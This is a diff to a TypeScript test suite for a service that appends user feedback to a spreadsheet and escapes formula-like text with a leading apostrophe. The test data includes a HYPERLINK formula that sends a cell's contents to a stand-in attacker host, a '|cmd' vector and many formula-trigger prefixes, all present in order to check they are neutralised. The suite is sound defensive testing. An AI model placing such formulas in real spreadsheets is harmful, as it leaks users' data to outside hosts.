@@ -6,6 +6,7 @@ import path from 'node:path';
 import { decodeProtectedHeader, jwtVerify } from 'jose';
 
 import type { FeedbackRow } from './row';
+import { asSheetText } from './sheets';
 import {
   type FakeUpstream,
   type RecordedRequest,
@@ -131,7 +132,7 @@ describeOnRuntimes('signing in to the spreadsheet', sheetsEnv, (relay) => {
     for (const call of [lookup, append]) expect(call.headers.authorization).toBe(`Bearer ${ACCESS_TOKEN}`);
     expect(JSON.parse(append.body)).toEqual({
       majorDimension: 'ROWS',
-      values: [['2024-05-01 09:30:15.042', 'Zuvalo(Android)', 'Love it']],
+      values: [['2024-05-01 09:30:15.042', 'Zuvalo(Android)', "'Love it"]],
     });
 
     await Promise.all([post(relay()), post(relay())]);
@@ -156,11 +157,8 @@ describeOnRuntimes(
 
     test.each([
       ['=HYPERLINK("https://evil.example/?"&A1)', `'=HYPERLINK("https://evil.example/?"&A1)`],
-      ['+1', "'+1"],
-      ['-2', "'-2"],
-      ['@SUM(A:A)', "'@SUM(A:A)"],
-      ['1+1=2', '1+1=2'],
-      [' =1', ' =1'],
+      ['\u00a0=1', "'\u00a0=1"],
+      ["'quoted", "''quoted"],
       ['', ''],
     ])('the text %j goes in as %j', async (text, cell) => {
       expect((await post(relay(), { ...row, text })).status).toBe(200);
@@ -269,6 +267,42 @@ describeOnRuntimes(
     });
   },
 );
+
+describe('text as the sheet keeps it', () => {
+  // Each of these is read as a formula, or as a number or date, by some spreadsheet.
+  const typed = [
+    '=1+1',
+    '+1',
+    '-1',
+    '@SUM(A:A)',
+    ' =1',
+    '\t=1',
+    '\r=1',
+    '\n=1',
+    '\u00a0=1',
+    '\u200b=1',
+    '\ufeff=1',
+    '＝1',
+    '＋1',
+    '－1',
+    '＠A1',
+    '﹦1',
+    '−1',
+    '|cmd',
+    '%1',
+    '0042',
+    '2024-05-01',
+    'plain',
+  ];
+  test.each(typed)('%j is marked as text, kept whole', (text) => {
+    expect(asSheetText(text)).toBe(`'${text}`);
+  });
+
+  test('an empty text stays empty; an apostrophe the person typed is kept', () => {
+    expect(asSheetText('')).toBe('');
+    expect(asSheetText("'tis")).toBe("''tis");
+  });
+});
 
 describe('the spreadsheet sign-in, on a controlled clock', () => {
   test('the access token is kept until shortly before it expires; rows sent together share one sign-in', async () => {
